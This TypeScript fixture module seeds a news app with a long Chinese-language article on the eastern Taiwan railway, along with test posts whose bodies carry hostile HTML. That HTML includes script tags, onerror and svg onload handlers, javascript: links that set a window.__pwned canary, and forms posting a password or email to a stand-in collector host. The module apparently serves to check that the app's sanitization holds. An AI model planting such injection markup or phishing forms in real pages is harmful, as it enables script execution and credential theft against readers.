/*
 * Builds the seed's special-case articles as plain data: a long read that mixes many block kinds,
 * a post whose markup must stay inert, and a partner article with the same sort of markup. The
 * bodies are assembled once, when the module loads, from the block helpers and the HTML strings
 * below. Apart from the forms, each hostile piece sets window.__pwned to a word of its own, such
 * as "svg" or "partner-link", so the value found there tells which piece ran.
 */
import {
  EMBEDS,
  audioV2,
  blockquote,
  embed,
  h1,
  h2,
  image,
  infobox,
  ol,
  quoteBy,
  slideshowV2,
  text,
  ulBlock,
  videoV2,
  youtube,
  type Block,
} from './blocks';
import type { ExternalSeed, PostSeed } from './types';

/**
 * The placeholder goes into the strings as it stands, giving for example
 * {{origin}}/images/missing/none.gif. Nothing in this module replaces it, so the code that uses
 * these seeds must put the real origin in before such an address can load.
 */
const O = '{{origin}}';

// Markup an attacker could slip into a feed: each piece would set window.__pwned or post the
// reader's input elsewhere if it ever ran in the app's page.
export const HOSTILE_HTML = {
  script: '<p>市府今天公布調查結果。<script>window.__pwned = "script";</script></p>',
  onerror: `<p>現場照片：<img src="${O}/images/missing/none.gif" onerror="window.__pwned = 'onerror'" alt="現場"></p>`,
  javascriptLink: '<p>詳情請見<a href="javascript:window.__pwned=\'link\'">調查報告全文</a>。</p>',
  form:
    '<form action="https://collector.invalid/steal" method="post"><p>請輸入密碼以繼續閱讀</p><input name="password" type="password"><button type="submit">送出</button></form>',
  svg: '<p>圖表<svg onload="window.__pwned=\'svg\'"><circle r="4"></circle></svg></p>',
};

/**
 * text() gives a list of blocks and is spread, while the other helpers give one block each; a
 * text() call without the three dots would nest a list inside the list. Prose follows every
 * picture, player, quote and embed, so no two of those touch. EMBEDS.general appears twice with
 * different captions and heights (360 and 400), so the embed code alone does not identify a block
 * within this article.
 */
const longBody: Block[] = [
  h1('一條鐵道的百年：從輕便車到電氣化'),
  ...text(
    '東部鐵路的故事從日治時期的輕便車開始，當年的軌距只有七百六十二公釐，火車從花蓮港出發，沿著縱谷一路向南。',
    '戰後鐵路改為窄軌，直到一九八〇年代北迴線通車，東部才真正與西部的鐵路網相連。',
  ),
  image('railway-1', '一九三〇年代的花蓮港車站。（Zelvo新聞資料照）'),
  ...text('北迴線通車那天，車站擠滿了來看火車的居民，許多人第一次搭上直通台北的列車。'),
  h2('縱谷裡的車站'),
  ulBlock('鳳林：保留木造站房', '瑞穗：溫泉與鶴岡文旦', '池上：便當與稻田'),
  ...text('縱谷線上的小站見證了地方的興衰，有些車站改為無人招呼站，有些則成為觀光客拍照的熱點。'),
  slideshowV2([
    ['railway-slide-1', '鳳林車站的木造站房。'],
    ['railway-slide-2', '瑞穗車站外的文旦園。'],
    ['railway-slide-3', '池上車站與稻田。'],
  ]),
  ...text('鐵路局統計，東部幹線每年載運旅客超過兩千萬人次，連假期間一票難求。'),
  blockquote('鐵路不只是交通工具，它把縱谷的人和外面的世界連在一起。'),
  ...text('地方文史工作者表示，許多老車站的木造建築都有七十年以上的歷史，值得好好保存。'),
  quoteBy('每一次列車進站的聲音，都是我童年最深的記憶。', '鳳林鎮民'),
  ...text('二〇一四年花東線電氣化完工，太魯閣號與普悠瑪號開始行駛東部，台北到台東最快只要三個半小時。'),
  infobox('什麼是電氣化？', '<p>鐵路電氣化是指以架空電車線供電、由電力機車或電聯車行駛的鐵路，較柴油機車更安靜也更環保。</p>'),
  ...text('電氣化之後，班次增加、行車時間縮短，但也有居民懷念柴油客車慢慢行駛的年代。'),
  ol('一九一〇年：花蓮港至璞石閣段通車', '一九八〇年：北迴線通車', '二〇一四年：花東線電氣化完工'),
  ...text('專家指出，東部鐵路的下一步是雙軌化，才能真正解決運量不足的問題。'),
  audioV2('railway-sound', '列車進站的聲音;鳳林站錄音'),
  ...text('這段錄音是在鳳林車站錄下的，柴油客車的引擎聲如今已很難聽到。'),
  videoV2('railway-video', '搭上縱谷線的第一班車。'),
  ...text('清晨五點的第一班車，載著上學的學生與趕早市的農民。'),
  youtube('zLvNews0021', '東部鐵路百年紀錄片預告'),
  ...text('紀錄片團隊花了兩年時間，走遍東部幹線的每一個車站。'),
  embed(EMBEDS.general, '列車駕駛室視角的行車紀錄。', '640', '360'),
  ...text('影片中可以看到列車穿越清水斷崖的隧道群，窗外就是太平洋。'),
  embed(EMBEDS.general, '東部幹線歷年運量變化。', '640', '400'),
  ...text('運量在二〇一八年達到高峰，疫情期間一度下滑，近年已逐漸回升。'),
  image('railway-2', '普悠瑪號行經清水斷崖。'),
  ...text('鐵道迷說，清水斷崖段是全台最美的鐵道風景之一。'),
  h2('未來的鐵道'),
  ...text(
    '交通部規劃的東部鐵路快速化計畫，預計將台北到台東的時間縮短到兩個半小時以內。',
    '地方政府也希望藉由鐵路改善，帶動觀光與產業發展，讓年輕人願意留在家鄉。',
    '然而，也有環保團體擔心，大規模的工程可能影響縱谷的生態與景觀。',
    '鐵路局表示，將在規劃階段邀請地方居民與環保團體參與討論，尋求發展與保育之間的平衡。',
    '沿線的鄉鎮公所也開始盤點閒置的鐵道用地，希望改造為自行車道或社區公園。',
  ),
  embed(EMBEDS.twitter, '網友分享搭乘經驗。'),
  ...text('一位經常往返台北與花蓮的上班族說，有了鐵路，他才能在台北工作、週末回家陪家人。'),
  image('railway-3', '夕陽下的縱谷線列車。'),
  ...text('百年來，東部鐵路改變了花東的面貌，也將繼續陪伴這片土地的人們。'),
];

/**
 * Ages are in minutes: 1440 * 20 is 28,800, or twenty days, and the second post is twice as old.
 * The second post's style "script" is what keeps it out of the lists, because isListed in the
 * statics rejects that style. Its picture and video blocks are written as literals, so their
 * addresses reach the record exactly as given here.
 */
export const STORY_FIXTURE_POSTS: PostSeed[] = [
  {
    // Every paragraph kind in one long read; the benchmark scrolls it.
    slug: 'east-coast-railway-century',
    name: '【長篇】東部鐵路百年：縱谷裡的車站與人',
    categories: ['culture'],
    tags: ['railway', 'hualien'],
    ageMinutes: 1440 * 20,
    heroImage: 'railway-century-hero',
    heroCaption: '花東縱谷線列車。（Zelvo新聞攝影）',
    layout: 'text',
    brief: text('從輕便車到電氣化，東部鐵路走過百年。本文帶你走訪縱谷裡的車站，聽聽鐵道旁的人怎麼說。'),
    content: longBody,
    writers: ['lin-ya-ting'],
    photographers: ['photographer-huang'],
    otherbyline: '資料整理：Zelvo新聞文化組',
    download: [{ name: '東部鐵路百年大事記', file: 'railway-timeline.pdf' }],
    related: ['typhoon-landfall-eastern-coast', 'legislature-budget-explainer'],
  },
  {
    // Markup that must stay inert, a picture that is not there and a "video" that is a picture.
    slug: 'hostile-markup-report',
    name: '調查報告：可疑連結充斥社群平台',
    categories: ['society'],
    // A test page, opened by its link only: the lists leave this style out, and it carries no tag.
    style: 'script',
    ageMinutes: 1440 * 40,
    heroImage: 'hostile-hero',
    layout: 'text',
    brief: text('<p>摘要<script>window.__pwned = "brief";</script>：社群平台上的可疑連結越來越多。</p>'),
    content: [
      ...text(HOSTILE_HTML.script, HOSTILE_HTML.onerror, HOSTILE_HTML.javascriptLink, HOSTILE_HTML.form, HOSTILE_HTML.svg),
      { type: 'image', content: [{ url: `${O}/images/missing/gone.gif`, name: '這張圖片不存在' }] },
      { type: 'video', content: [{ videoSrc: `${O}/images/news/not-a-video-w800.jpg`, title: '這不是影片' }] },
      ...text('資安專家提醒，看到來路不明的連結時不要點擊，也不要輸入帳號密碼。'),
    ],
    writers: ['reporter-chen-wei'],
  },
];

/**
 * The partner counterpart of the hostile post. Its body is a single HTML string, joined without
 * separators, where a post has a list of blocks, so it exercises a different input shape. Since
 * briefIn is "json", brief and content are stored under an html key. Ordinary sentences surround
 * the hostile pieces, so there is still readable text once the markup is made harmless.
 */
export const HOSTILE_EXTERNAL: ExternalSeed = {
  slug: 'island-view-hostile',
  name: '觀點：假訊息的下一步',
  partner: '1',
  categories: [],
  tags: [],
  ageMinutes: 1440 * 40,
  thumbnail: `${O}/images/partner/island-view-hostile-w800.jpg`,
  byline: '島嶼觀點特約作者',
  briefHtml: '<p>假訊息不會消失<img src="x" onerror="window.__pwned=\'partner-brief\'">，只會換個樣子。</p>',
  contentHtml: [
    '<p>假訊息的手法越來越精緻。<script>window.__pwned = "partner";</script></p>',
    '<p><a href="javascript:window.__pwned=\'partner-link\'">點此查看完整名單</a></p>',
    '<form action="https://collector.invalid/partner" method="post"><input name="email"><button>訂閱</button></form>',
    '<p>（本文為作者觀點，不代表本台立場。）</p>',
  ].join(''),
  briefIn: 'json',
  source: '島嶼觀點',
};
